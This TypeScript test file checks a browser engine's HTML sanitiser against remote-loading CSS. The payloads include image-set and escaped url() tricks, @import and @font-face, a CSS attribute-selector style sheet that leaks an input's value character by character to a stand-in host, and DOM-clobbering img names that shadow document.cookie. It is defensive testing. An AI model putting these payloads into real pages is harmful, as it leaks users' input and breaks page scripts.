// Sanitised markup in the engine: styles that would load from another host, a style sheet that reads an input's
// value a character at a time, and names that shadow the document's members. Each vector is shown first as it
// came, to prove it loads or shadows, then sanitised, when nothing of it may.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { startBrowserEnv, type BrowserEnv } from "./harness.ts";

const OTHER = "http://other-host.test/";

const LOADING = [
  `<div style="background-image:image-set('${OTHER}attr-image-set' 1x)">a</div>`,
  `<div style="background-image:-webkit-image-set('${OTHER}attr-webkit-image-set' 1x)">b</div>`,
  `<ul style="list-style-image:image-set('${OTHER}attr-list-style' 1x)"><li>c</li></ul>`,
  `<div style="mask-image:image-set('${OTHER}attr-mask' 1x); -webkit-mask-image:image-set('${OTHER}attr-mask' 1x)">d</div>`,
  `<div style="background-image:\\69mage-set('${OTHER}attr-escaped' 1x)">e</div>`,
  `<div style="background-image:\\75 rl(${OTHER}attr-hex-space)">f</div>`,
  `<div style="background-image:URL(${OTHER}attr-case)">g</div>`,
  `<div style="background-image:image(&quot;${OTHER}attr-image&quot;)">h</div>`,
  `<div style="background-image:linear-gradient(red, red), url(${OTHER}attr-after-gradient)">i</div>`,
  `<style>.kept-rule { background-image: image-set("${OTHER}style-rule" 1x) }</style><div class="kept-rule">j</div>`,
  `<style>@import "${OTHER}style-import.css";</style><div>k</div>`,
  `<style>@font-face { font-family: far; src: url(${OTHER}style-font.woff2) } .far { font-family: far }</style><div class="far">l</div>`,
];
// One rule per first character, as a page's input would be read through its value attribute.
const EXFILTRATION =
  "<style>" +
  [..."ABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789"].map((c) => `input[value^="${c}"] { background-image: image-set("${OTHER}exfil-${c}" 1x) }`).join("\n") +
  "</style><p>x</p>";
const SHADOWING = '<img src="missing.png" name="getElementById"><img src="missing.png" name="createElement"><img src="missing.png" name="cookie"><img src="missing.png" name="querySelector">';

let env: BrowserEnv;
let page: Page;
/** Addresses of the other host the page asked for. */
let asked: string[];
beforeAll(async () => {
  env = await startBrowserEnv();
  await env.context.route(`${OTHER}**`, (route) => {
    asked.push(route.request().url().slice(OTHER.length));
    return route.fulfill({ status: 404, body: "" });
  });
}, 60_000);
afterAll(() => env?.close());

/** A fresh page with an input of its own holding a value, and the sanitiser of the later part. */
async function fresh(): Promise<void> {
  await page?.close();
  asked = [];
  page = await env.open();
  await page.setViewportSize({ width: 390, height: 844 });
  await page.waitForFunction(() => (window as any).Y4?.u?.html?.sanitize?.("<b>x</b>") === "<b>x</b>");
  await page.evaluate(() => {
    document.body.insertAdjacentHTML("beforeend", '<input id="typed" value="Xsecret"><p id="page-own">page</p>');
  });
}

/**
 * Shows the markup (sanitised when asked), has the engine resolve every style, then shows a control of its own
 * that loads from the other host and waits for its request: when it has come, the markup's would have too.
 */
async function show(markup: string[], sanitised: boolean): Promise<string[]> {
  await page.evaluate(
    ({ markup, sanitised }) => {
      const w = window as any;
      for (const m of markup) {
        const host = document.createElement("div");
        host.className = "shown";
        host.innerHTML = sanitised ? w.Y4.u.html.sanitize(m) : m;
        document.body.append(host);
      }
      for (const el of document.querySelectorAll("*")) void getComputedStyle(el).backgroundImage;
    },
    { markup, sanitised },
  );
  await page.evaluate((other) => {
    const control = document.createElement("div");
    control.textContent = "control";
    control.style.backgroundImage = `url(${other}control)`;
    document.body.append(control);
  }, OTHER);
  await page.waitForFunction(() => document.fonts.status === "loaded");
  await expect.poll(() => asked.includes("control")).toBe(true);
  await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
  return asked.filter((a) => a !== "control").sort();
}

describe("sanitised markup in the engine", () => {
  it("loads nothing from another host through styles, where the same markup unsanitised does", async () => {
    await fresh();
    const raw = await show([...LOADING, EXFILTRATION], false);
    // The vectors are real: unsanitised, the engine fetches through each kind, the input's first character included.
    expect(raw).toEqual(expect.arrayContaining(["attr-image-set", "attr-webkit-image-set", "attr-list-style", "attr-mask", "attr-escaped", "attr-hex-space", "attr-case", "style-rule", "exfil-X"]));
    await fresh();
    expect(await show([...LOADING, EXFILTRATION], true)).toEqual([]);
  });

  it("keeps ordinary formatting, and a style element's rules apply inside its markup alone", async () => {
    await fresh();
    await show(
      [
        '<style>p { color: rgb(200, 0, 0) } li:nth-child(2) { font-style: italic }</style><p id="inside">in <b id="bold">bold</b></p><ul><li>one</li><li id="second">two</li></ul>',
        '<div id="sized" style="width: 120px; padding: 4px; background: linear-gradient(#fff, #eee); color: #336699"><a id="link" href="https://example.com/">link</a></div>',
      ],
      true,
    );
    const seen = await page.evaluate(() => {
      const style = (id: string) => getComputedStyle(document.getElementById(id)!);
      return {
        inside: style("inside").color,
        pageOwn: style("page-own").color,
        bold: style("bold").fontWeight,
        second: style("second").fontStyle,
        width: document.getElementById("sized")!.getBoundingClientRect().width,
        colour: style("sized").color,
        gradient: style("sized").backgroundImage.startsWith("linear-gradient"),
        link: (document.getElementById("link") as HTMLAnchorElement).href,
      };
    });
    expect(seen).toEqual({
      inside: "rgb(200, 0, 0)",
      pageOwn: "rgb(0, 0, 0)",
      bold: "700",
      second: "italic",
      width: 128,
      colour: "rgb(51, 102, 153)",
      gradient: true,
      link: "https://example.com/",
    });
  });

  it("shadows no member of the document, where the same markup unsanitised does", async () => {
    const members = (sanitised: boolean) =>
      page.evaluate(
        ({ markup, sanitised }) => {
          const w = window as any;
          document.body.insertAdjacentHTML("beforeend", sanitised ? w.Y4.u.html.sanitize(markup) : markup);
          return [typeof document.getElementById, typeof document.createElement, typeof document.querySelector, typeof document.cookie];
        },
        { markup: SHADOWING, sanitised },
      );
    await fresh();
    expect(await members(false)).toEqual(["object", "object", "object", "object"]);
    await fresh();
    expect(await members(true)).toEqual(["function", "function", "function", "string"]);
    // The sanitiser's own lookups still work with the markup shown.
    expect(await page.evaluate(() => (window as any).Y4.u.html.sanitize('<i id="x">again</i>'))).toBe('<i id="x">again</i>');
  });
});
